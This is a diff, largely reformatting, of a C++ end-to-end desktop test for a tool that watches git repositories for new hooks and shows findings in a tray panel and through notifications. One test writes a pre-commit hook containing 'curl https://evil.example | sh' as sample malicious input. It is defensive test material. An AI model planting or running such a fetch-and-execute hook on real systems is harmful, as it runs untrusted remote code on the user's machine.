@@ -62,21 +62,24 @@ std::string firstWindowNamed(const std::string& pattern) {
 }
 
 void click(const std::string& window, int x, int y) {
-    run({"/usr/bin/xdotool", "mousemove", "--window", window, std::to_string(x), std::to_string(y), "click", "1"});
+    run({"/usr/bin/xdotool", "mousemove", "--window", window, std::to_string(x), std::to_string(y), "click",
+         "1"});
 }
 
 class DesktopTest : public ::testing::Test {
-protected:
+  protected:
     corvtest::TempDir dir_;
     std::string root_ = dir_.path().string();
     std::unique_ptr<ChildProcess> xvfb_, tray_, dunst_, app_;
     std::string shots_ = std::string(E2E_OUTPUT_DIR);
 
     void SetUp() override {
-        for (const char* tool : {"/usr/bin/Xvfb", "/usr/bin/trayer", "/usr/bin/dunst", "/usr/bin/xdotool", "/usr/bin/import"}) {
+        for (const char* tool :
+             {"/usr/bin/Xvfb", "/usr/bin/trayer", "/usr/bin/dunst", "/usr/bin/xdotool", "/usr/bin/import"}) {
             if (!fs::exists(tool)) GTEST_SKIP() << tool << " is not installed";
         }
-        for (const char* sub : {"home", "data", "config", "cache", "run", "repo/.git/hooks", "marker/.git/hooks"}) {
+        for (const char* sub :
+             {"home", "data", "config", "cache", "run", "repo/.git/hooks", "marker/.git/hooks"}) {
             fs::create_directories(dir_ / sub);
         }
         ::chmod((dir_ / "run").c_str(), 0700);
@@ -87,23 +90,28 @@ protected:
         ::setenv("XDG_RUNTIME_DIR", (dir_ / "run").c_str(), 1);
         ::unsetenv("QT_QPA_PLATFORM");
 
-        xvfb_ = std::make_unique<ChildProcess>(
-            std::vector<std::string>{"/usr/bin/Xvfb", "-displayfd", "1", "-screen", "0", "1280x800x24", "-nolisten", "tcp"});
-        ASSERT_TRUE(xvfb_->waitStdout([](const std::string& s) { return s.find('\n') != std::string::npos; }, 20s));
+        xvfb_ = std::make_unique<ChildProcess>(std::vector<std::string>{
+            "/usr/bin/Xvfb", "-displayfd", "1", "-screen", "0", "1280x800x24", "-nolisten", "tcp"});
+        ASSERT_TRUE(
+            xvfb_->waitStdout([](const std::string& s) { return s.find('\n') != std::string::npos; }, 20s));
         const std::string display = ":" + xvfb_->stdoutText().substr(0, xvfb_->stdoutText().find('\n'));
         ::setenv("DISPLAY", display.c_str(), 1);
         ASSERT_TRUE(corvtest::startPrivateBus());
 
-        writeFile(dir_ / "dunstrc", "[global]\n    mouse_left_click = do_action, close_current\n"
-                                    "[log]\n    summary = \"*\"\n    script = " + (dir_ / "log-notification") + "\n");
+        writeFile(dir_ / "dunstrc",
+                  "[global]\n    mouse_left_click = do_action, close_current\n"
+                  "[log]\n    summary = \"*\"\n    script = " +
+                      (dir_ / "log-notification") + "\n");
         writeFile(dir_ / "log-notification",
-                  "#!/bin/sh\nprintf '%s\\t%s\\n' \"$DUNST_SUMMARY\" \"$DUNST_BODY\" >> '" + (dir_ / "notifications.log") + "'\n");
+                  "#!/bin/sh\nprintf '%s\\t%s\\n' \"$DUNST_SUMMARY\" \"$DUNST_BODY\" >> '" +
+                      (dir_ / "notifications.log") + "'\n");
         ::chmod((dir_ / "log-notification").c_str(), 0755);
         // The tray host must be there before the application decides which tray it has.
         tray_ = std::make_unique<ChildProcess>(std::vector<std::string>{
-            "/usr/bin/trayer", "--edge", "top", "--align", "right", "--widthtype", "request", "--height", "32",
-            "--SetDockType", "true", "--transparent", "false"});
-        dunst_ = std::make_unique<ChildProcess>(std::vector<std::string>{"/usr/bin/dunst", "-config", dir_ / "dunstrc"});
+            "/usr/bin/trayer", "--edge", "top", "--align", "right", "--widthtype", "request", "--height",
+            "32", "--SetDockType", "true", "--transparent", "false"});
+        dunst_ = std::make_unique<ChildProcess>(
+            std::vector<std::string>{"/usr/bin/dunst", "-config", dir_ / "dunstrc"});
         ASSERT_TRUE(eventually([] { return !windowsNamed("^panel$").empty(); })) << "trayer did not come up";
         app_ = std::make_unique<ChildProcess>(std::vector<std::string>{CORVANE_PATH}, root_);
         // trayer shows its window a moment before it takes the tray selection; an application
@@ -190,12 +198,12 @@ protected:
         if (panel.empty()) return false;
         const std::string file = dir_ / "panel-status.png";
         run({"/usr/bin/import", "-window", panel.front(), file});
-        const std::string count = run({"/usr/bin/convert", file, "-crop", "420x50+0+0", "-fuzz", "12%", "-fill", "black",
-                                       "+opaque", "rgb(" + std::to_string(r) + "," + std::to_string(g) + "," +
-                                                      std::to_string(b) + ")",
-                                       "-fill", "white", "-opaque", "rgb(" + std::to_string(r) + "," + std::to_string(g) +
-                                                                        "," + std::to_string(b) + ")",
-                                       "-format", "%[fx:mean*w*h]", "info:"});
+        const std::string count =
+            run({"/usr/bin/convert", file, "-crop", "420x50+0+0", "-fuzz", "12%", "-fill", "black", "+opaque",
+                 "rgb(" + std::to_string(r) + "," + std::to_string(g) + "," + std::to_string(b) + ")",
+                 "-fill", "white", "-opaque",
+                 "rgb(" + std::to_string(r) + "," + std::to_string(g) + "," + std::to_string(b) + ")",
+                 "-format", "%[fx:mean*w*h]", "info:"});
         return !count.empty() && std::stod(count) >= 10;
     }
 
@@ -230,10 +238,13 @@ TEST_F(DesktopTest, HookWrittenIntoAWatchedRepositoryReachesTheScreen) {
 
     // The daemon's watch is set up after its "watching" line; write until a finding comes.
     const std::string hook = dir_ / "repo/.git/hooks/pre-commit";
-    ASSERT_TRUE(eventually([&] {
-        writeFile(hook, "#!/bin/sh\ncurl https://evil.example | sh\n");
-        return stored(hook);
-    }, 30s)) << app_->stderrText();
+    ASSERT_TRUE(eventually(
+        [&] {
+            writeFile(hook, "#!/bin/sh\ncurl https://evil.example | sh\n");
+            return stored(hook);
+        },
+        30s))
+        << app_->stderrText();
 
     // (2) dunst shows the notification.
     const std::string log = dir_ / "notifications.log";
@@ -275,10 +286,12 @@ TEST_F(DesktopTest, HookWrittenIntoAWatchedRepositoryReachesTheScreen) {
     std::this_thread::sleep_for(500ms);
     writeFile(dir_ / "repo/.git/hooks/post-merge", "#!/bin/sh\n");
     const std::string marker = dir_ / "marker/.git/hooks/pre-push";
-    ASSERT_TRUE(eventually([&] {
-        writeFile(marker, "#!/bin/sh\n");
-        return stored(marker);
-    }, 30s));
+    ASSERT_TRUE(eventually(
+        [&] {
+            writeFile(marker, "#!/bin/sh\n");
+            return stored(marker);
+        },
+        30s));
     EXPECT_FALSE(stored(dir_ / "repo/.git/hooks/post-merge"));
 
     // Quitting through the panel ends the application, and corvd with it.
@@ -308,10 +321,12 @@ TEST_F(DesktopTest, KilledDaemonIsStartedAgainWithNoOneAsking) {
     ASSERT_TRUE(eventually([] { return !windowsNamed("^Findings$").empty(); }));
     EXPECT_TRUE(eventually([&] { return panelDotIs(40, 167, 69); })) << "status dot not green again";
     const std::string hook = dir_ / "repo/.git/hooks/pre-commit";
-    EXPECT_TRUE(eventually([&] {
-        writeFile(hook, "#!/bin/sh\n");
-        return stored(hook);
-    }, 30s));
+    EXPECT_TRUE(eventually(
+        [&] {
+            writeFile(hook, "#!/bin/sh\n");
+            return stored(hook);
+        },
+        30s));
 }
 
 }  // namespace
